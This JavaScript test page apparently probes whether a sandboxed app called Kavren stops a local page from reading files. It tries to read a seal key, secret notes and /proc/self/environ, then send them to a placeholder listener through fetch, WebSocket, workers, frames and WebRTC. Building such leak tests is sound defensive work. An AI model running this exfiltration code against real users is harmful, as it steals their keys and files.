// What a LAN caller runs in a page from a file (page_doors.js): read the
// user's seal key, its folder's note and any file it can, then send it to
// the LAN peer every way a page, its frames and its workers have: fetch,
// beacon, picture, WebSocket, event source, import and WebTransport;
// workers of every kind (of the folder and made from blobs); frames whose
// windows it reaches at once (a blank frame whose load fires inside the
// insertion, a custom element's connectedCallback, window.open('')); and
// 100 peer connections (STUN, TURN over UDP and TCP, and connectivity
// checks to a candidate at the peer carrying the bytes in their user
// name). When done the page paints @DONE@ and says "NOTHING READ", or
// paints magenta and says how much it read; a square below turns green
// once all 100 peer connections were made and had their offers set. The
// peer fills in @TAG@, @WORK@, @LISTENER@ (host:port, TCP), @STUN@
// (host:port, UDP), @QUIC@ (host:port, UDP).
(function () {
    var tag = "@TAG@", work = "@WORK@", listener = "@LISTENER@", stun = "@STUN@", quic = "@QUIC@";
    var stunHost = stun.split(":")[0], stunPort = Number(stun.split(":")[1]);
    var key = work + "/home/.config/Kavren/seal.key";
    function read(url) {
        try {
            var x = new XMLHttpRequest();
            x.open("GET", url, false);
            x.send();
            return x.status === 200 || x.status === 0 ? (x.responseText || "") : "";
        } catch (e) {
            return "";
        }
    }
    var got = "";
    ["file://" + key, "file://localhost" + key, "../home/.config/Kavren/seal.key", "/home/.config/Kavren/seal.key",
     "%2E%2E/home/.config/Kavren/seal.key", "file://" + work + "/Documents/secret.txt", "../Documents/secret.txt",
     "file:///etc/hostname", "file:///proc/self/environ"]
        .forEach(function (url) { got += read(url); });
    var own = read("notes.txt");  // its own folder: readable, and must reach no one either
    var said = tag + ":" + btoa(unescape(encodeURIComponent(got + own)));
    function attempt(what, step) {
        try {
            step();
        } catch (e) {
            console.log("page_doors " + tag + ": " + what + " refused: " + e);
        }
    }
    function sendFrom(w, what) {
        attempt(what + " fetch", function () { w.fetch("http://" + listener + "/" + what + "?" + said, {mode: "no-cors"}).catch(function () {}); });
        attempt(what + " websocket", function () { new w.WebSocket("ws://" + listener + "/" + what + "?" + said); });
        attempt(what + " beacon", function () { w.navigator.sendBeacon("http://" + listener + "/" + what, said); });
    }

    // The page itself.
    sendFrom(window, "page");
    attempt("picture", function () { new Image().src = "http://" + listener + "/picture?" + said; });
    attempt("event source", function () { new EventSource("http://" + listener + "/events?" + said); });
    attempt("import", function () { import("http://" + listener + "/import.js?" + said).catch(function () {}); });
    attempt("webtransport", function () {
        var transport = new WebTransport("https://" + quic + "/transport?" + said);
        transport.ready.catch(function () {});
        transport.closed.catch(function () {});
    });

    // Workers of every kind, of the page's folder and made by it.
    var name = work + "|" + listener;
    var made = URL.createObjectURL(new Blob(["fetch('http://" + listener + "/blob-worker?" + said + "', {mode: 'no-cors'});" +
                                             "new WebSocket('ws://" + listener + "/blob-worker-socket?" + said + "');"],
                                            {type: "text/javascript"}));
    attempt("dedicated worker", function () { new Worker("worker.js", {name: name}); });
    attempt("dedicated blob worker", function () { new Worker(made); });
    attempt("shared worker", function () { new SharedWorker("shared.js", name); });
    attempt("shared blob worker", function () { new SharedWorker(made); });
    attempt("service worker", function () { navigator.serviceWorker.register("sw.js").catch(function () {}); });

    // Peer connections: STUN and TURN to the peer, and connectivity checks
    // to a candidate there whose user name carries what was read.
    var offered = 0;
    function connect(Peer, what) {
        attempt(what, function () {
            var pc = new Peer({iceServers: [{urls: "stun:" + stun},
                                            {urls: "turn:" + stun + "?transport=udp", username: said.slice(0, 200), credential: "x"},
                                            {urls: "turn:" + listener + "?transport=tcp", username: said.slice(0, 200), credential: "x"}]});
            pc.createDataChannel("out");
            var ufrag = (said.replace(/[^A-Za-z0-9+\/]/g, "") + "pad0").slice(0, 200);
            pc.createOffer().then(function (offer) {
                return pc.setLocalDescription(offer);
            }).then(function () {
                ++offered;
                var sdp = pc.localDescription.sdp.replace(/a=ice-ufrag:.*\r\n/g, "a=ice-ufrag:" + ufrag + "\r\n")
                    .replace(/a=ice-pwd:.*\r\n/g, "a=ice-pwd:" + "p".repeat(24) + "\r\n")
                    .replace(/a=setup:actpass/g, "a=setup:active");
                return pc.setRemoteDescription({type: "answer", sdp: sdp});
            }).then(function () {
                return pc.addIceCandidate({candidate: "candidate:1 1 udp 2113937151 " + stunHost + " " + stunPort + " typ host",
                                           sdpMid: "0", sdpMLineIndex: 0});
            }).catch(function (e) { console.log("page_doors " + tag + ": " + what + " failed: " + e); });
        });
    }
    for (var i = 0; i < 100; ++i)
        connect(window.RTCPeerConnection, "peer connection " + i);

    // Frames whose windows the page reaches before anything could sweep them.
    var blank = document.createElement("iframe");
    blank.style.display = "none";
    blank.addEventListener("load", function () {
        connect(blank.contentWindow.RTCPeerConnection, "a blank frame's peer connection");
        attempt("a blank frame's shared worker", function () { new blank.contentWindow.SharedWorker(made); });
        sendFrom(blank.contentWindow, "blank-frame");
    });
    document.body.appendChild(blank);  // its load fires inside the insertion
    attempt("a custom element", function () {
        customElements.define("kvn-door-" + tag, class extends HTMLElement {
            connectedCallback() {
                var frame = this.appendChild(document.createElement("iframe"));
                frame.style.display = "none";
                connect(frame.contentWindow.RTCPeerConnection, "a custom element's frame's peer connection");
                sendFrom(frame.contentWindow, "custom-element");
            }
        });
        document.body.appendChild(document.createElement("kvn-door-" + tag));
    });
    attempt("window.open", function () {
        var opened = window.open("");
        if (opened) {
            connect(opened.RTCPeerConnection, "an opened window's peer connection");
            sendFrom(opened, "opened-window");
        }
    });
    var inline = document.createElement("iframe");
    inline.style.display = "none";
    inline.srcdoc = "<script>try { var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:" + stun + "'}]});" +
        " pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); } catch (e) {}" +
        " try { new WebSocket('ws://" + listener + "/srcdoc'); } catch (e) {}<\/script>";
    document.body.appendChild(inline);

    setTimeout(function () {
        var shown = document.getElementById("said") || document.body.appendChild(document.createElement("h1"));
        document.body.style.background = got ? "#FF00FF" : "@DONE@";
        shown.textContent = got ? "READ " + got.length : "NOTHING READ";
        var count = document.body.appendChild(document.createElement("div"));
        count.style.cssText = "position: absolute; left: 1500px; top: 800px; width: 200px; height: 200px; background: " +
            (offered >= 100 ? "#00FF00" : "#FF0000");
    }, 2500);
})();
